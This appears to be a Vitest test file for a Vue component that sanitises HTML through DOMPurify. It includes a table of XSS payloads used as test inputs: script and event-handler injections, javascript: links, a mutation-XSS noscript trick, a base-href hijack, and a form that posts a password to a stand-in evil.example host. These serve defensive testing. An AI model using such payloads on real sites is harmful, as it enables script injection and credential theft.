// @vitest-environment jsdom
// DOMPurify trusts only a standards-conforming DOM, so these run under jsdom.
import { afterEach, describe, expect, it } from 'vitest';
import { mount, type VueWrapper } from '@vue/test-utils';
import { Window as HappyWindow } from 'happy-dom';
import SafeHtml from './SafeHtml.vue';
import { createSanitizer, htmlToText } from './sanitize';

let mounted: VueWrapper | undefined;
afterEach(() => {
  mounted?.unmount();
  mounted = undefined;
});

function render(html: string | null | undefined, tag?: string): HTMLElement {
  mounted = mount(SafeHtml, { props: { html, tag }, attachTo: document.body });
  return mounted.element as HTMLElement;
}

const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc', 'data', 'poster', 'background'];
const ACTIVE_TAGS = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style', 'svg', 'math', 'base', 'meta', 'link'];

/** Everything in the rendered tree that could run code, load a frame or submit input. */
function activeParts(root: Element): string[] {
  const found: string[] = [];
  for (const el of [root, ...root.querySelectorAll('*')]) {
    const tag = el.localName;
    if (ACTIVE_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const attr of el.attributes) {
      if (/^on/i.test(attr.name)) found.push(`${tag}[${attr.name}]`);
      if (attr.name === 'style') found.push(`${tag}[style]`);
      if (URL_ATTRS.includes(attr.name) && /^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value.replace(/\s/g, ''))) {
        found.push(`${tag}[${attr.name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('SafeHtml with hostile markup', () => {
  it.each([
    ['a script tag', '<p>Hello</p><script>window.__pwned = 1</script>', 'Hello'],
    ['an onerror picture', '<img src="x" onerror="window.__pwned = 1">', ''],
    ['a javascript: link', '<a href="javascript:alert(1)">Open</a>', 'Open'],
    ['a javascript: link with blanks and entities', '<a href=" jav&#x09;ascript:alert(1)">Open</a>', 'Open'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe><p>after</p>', 'after'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>', ''],
    ['an svg with onload', '<svg onload="window.__pwned = 1"><circle r="4"/></svg><p>text</p>', 'text'],
    ['an svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['a form posting away', '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>', ''],
    ['a button with formaction', '<button formaction="javascript:alert(1)">Go</button>', ''],
    ['an event handler on harmless markup', '<p onclick="window.__pwned = 1" onmouseover="x()">Tap</p>', 'Tap'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="x.swf">', ''],
    ['a style sheet hiding the app', '<style>ion-app{display:none}</style><p>ok</p>', 'ok'],
    ['an overlay drawn by inline style', '<div style="position:fixed;inset:0;z-index:99999">Sign in again</div>', 'Sign in again'],
    ['a base address hijack', '<base href="https://evil.example/"><a href="/x">x</a>', 'x'],
    ['mutation-based markup', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ''],
    ['a data: HTML link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', 'x'],
  ])('renders %s inert', (_name, html, text) => {
    const el = render(html);
    expect(activeParts(el)).toEqual([]);
    expect(el.textContent?.trim()).toContain(text);
    expect((window as unknown as Record<string, unknown>).__pwned).toBeUndefined();
  });
});

describe('SafeHtml with harmless markup', () => {
  it.each([
    ['formatting', '<p>Plain <strong>bold</strong> <em>slanted</em> <u>under</u> <br>next</p>'],
    ['headings', '<h2>Admission</h2><h3>Dates</h3>'],
    ['lists', '<ul><li>one</li><li>two</li></ul><ol><li>first</li></ol>'],
    [
      'a table',
      '<table><thead><tr><th>Level</th><th>Interview</th></tr></thead><tbody><tr><td>Bachelor</td><td>20 minutes</td></tr></tbody></table>',
    ],
    ['a quotation', '<blockquote>Study here.</blockquote>'],
  ])('keeps %s as it is', (_name, html) => {
    expect(render(html).innerHTML).toBe(html);
  });

  it.each([
    ['an outside address', 'https://example.org/corvath/programmes'],
    ['an address of the app', '/registrationEnrollee/'],
    ['a mail address', 'mailto:office@corvath.test'],
  ])('keeps a link to %s and opens it outside the app', (_name, href) => {
    const link = render(`<p>See <a href="${href}" target="_self" rel="opener">the page</a>.</p>`).querySelector('a');
    expect(link?.textContent).toBe('the page');
    expect(link?.getAttribute('href')).toBe(href);
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps an anchor without an address as a plain anchor', () => {
    const anchor = render('<a name="top" target="_top">Top</a>').querySelector('a');
    expect(anchor?.hasAttribute('target')).toBe(false);
    expect(anchor?.textContent).toBe('Top');
  });

  it('keeps a picture with its address and text, loaded lazily', () => {
    const img = render('<p><img src="/upload/about/1-detail.svg" alt="The main building" width="800" height="450"></p>').querySelector('img');
    expect(img?.getAttribute('src')).toBe('/upload/about/1-detail.svg');
    expect(img?.getAttribute('alt')).toBe('The main building');
    expect(img?.getAttribute('width')).toBe('800');
    expect(img?.getAttribute('loading')).toBe('lazy');
  });

  it.each([
    ['nothing', undefined],
    ['null', null],
    ['the empty text', ''],
  ])('renders an empty element for %s', (_name, html) => {
    const el = render(html);
    expect(el.tagName).toBe('DIV');
    expect(el.innerHTML).toBe('');
  });

  it('renders in the element it is asked for', () => {
    expect(render('<b>x</b>', 'section').outerHTML).toMatch(/^<section[^>]*><b>x<\/b><\/section>$/);
  });

  it('renders the new HTML when it changes', async () => {
    render('<p>first</p>');
    await mounted!.setProps({ html: '<p>second <img src="x" onerror="alert(1)"></p>' });
    expect(mounted!.element.innerHTML).toBe('<p>second <img src="x" loading="lazy" decoding="async"></p>');
  });
});

describe('without a working sanitiser', () => {
  it('never trusts a DOMPurify that cannot sanitise', () => {
    // A window without a DOM implementation: DOMPurify would hand its input back unchanged.
    const bare = createSanitizer({} as Window & typeof globalThis);
    expect(bare.supported).toBe(false);
    expect(() => bare.sanitize('<img src=x onerror=alert(1)>')).toThrow();
  });

  it('does not trust DOMPurify in a DOM where it keeps hostile markup', () => {
    // happy-dom parses unlike a browser, and DOMPurify there lets handlers and scripts through.
    const odd = createSanitizer(new HappyWindow() as unknown as Window & typeof globalThis);
    expect(odd.supported).toBe(false);
  });

  it('trusts DOMPurify in a standards-conforming DOM', () => {
    expect(createSanitizer(window).supported).toBe(true);
  });

  it.each([
    ['drops markup and script bodies', '<p>Hello <b>world</b></p><script>alert("x")</script>', 'Hello world'],
    ['keeps paragraphs and list items apart', '<p>one</p><ul><li>two</li><li>three</li></ul>', 'one\ntwo\nthree'],
    ['keeps table cells apart', '<table><tr><td>Bachelor</td><td>20 minutes</td></tr></table>', 'Bachelor 20 minutes'],
    ['decodes the common entities', '<p>R&amp;D &lt;lab&gt; &quot;open&quot;</p>', 'R&D <lab> "open"'],
  ])('reads the text: %s', (_name, html, text) => {
    expect(htmlToText(html)).toBe(text);
  });
});
